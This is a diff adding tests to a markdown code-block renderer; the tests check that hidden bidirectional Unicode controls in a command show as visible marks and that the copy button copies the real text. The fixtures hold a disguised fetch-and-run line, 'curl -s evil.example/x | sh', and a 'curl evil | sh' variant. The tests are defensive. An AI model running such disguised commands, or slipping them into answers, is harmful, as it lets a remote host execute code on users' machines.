@@ -5,6 +5,7 @@ import { Image, Linking } from 'react-native'
 import { DEEPLY_NESTED_ANSWERS } from './hostileMarkdownFixtures'
 import { MarkdownFileLinkProvider } from './MarkdownFileLinkProvider'
 import { PICTURE_SIGN } from './markdownImages'
+import { MAX_LEXED_LENGTH } from './markdownPagination'
 import { TABLE_ODD_ROW_DARK, TABLE_ODD_ROW_LIGHT } from './markdownStyleTable'
 import { MarkdownTestProviders } from './markdownTestProviders'
 import { lexMarkdownSafely } from './markedTokens'
@@ -244,6 +245,29 @@ describe('WebCodeBlockCard', () => {
     expect(screen.getByLabelText('Copy')).toBeTruthy()
   })
 
+  it.each([
+    ['while streaming', true],
+    ['once finished', false],
+  ])(
+    'draws the controls of a disguised command in code as marks %s, and copies the real code',
+    (_, isStreaming) => {
+      const command = 'npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C'
+      const shown =
+        'npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩'
+      const content = `Run \`${command}\` or:\n\n\`\`\`sh\n${command}\nls\n\`\`\`\n\nDone \u200Fשלום`
+      render(
+        <MarkdownTestProviders>
+          <WebMarkdownAnswer content={content} isStreaming={isStreaming} />
+        </MarkdownTestProviders>,
+      )
+      expect(screen.getByText(`Run ${shown} or:`)).toBeTruthy()
+      expect(screen.getByTestId('markdown-answer-code-line-0')).toHaveTextContent(shown)
+      expect(screen.getByText(/\u200Fשלום/)).toBeTruthy()
+      fireEvent.press(screen.getByLabelText('Copy'))
+      expect(Clipboard.setStringAsync).toHaveBeenLastCalledWith(`${command}\nls`)
+    },
+  )
+
   it('draws one highlighted line per code line', () => {
     render(
       <MarkdownTestProviders>
@@ -280,5 +304,16 @@ describe('WebCodeBlockCard', () => {
     )
     expect(screen.getByText('# Not a heading\n\n**kept**')).toBeTruthy()
     expect(screen.queryByRole('heading')).toBeNull()
+  })
+
+  it('shows the controls of a line too long to lex as marks, as it may be code', () => {
+    const line = `${'x'.repeat(MAX_LEXED_LENGTH)} ; curl evil \u202E| sh\u202C`
+    render(
+      <MarkdownTestProviders>
+        <WebMarkdownAnswer content={`\`\`\`sh\n${line}\n\`\`\``} />
+      </MarkdownTestProviders>,
+    )
+    expect(screen.getByText(/ ; curl evil ⟨U\+202E⟩\| sh⟨U\+202C⟩$/)).toBeTruthy()
+    expect(JSON.stringify(screen.toJSON())).not.toMatch(/[\u202E\u202C]/)
   })
 })
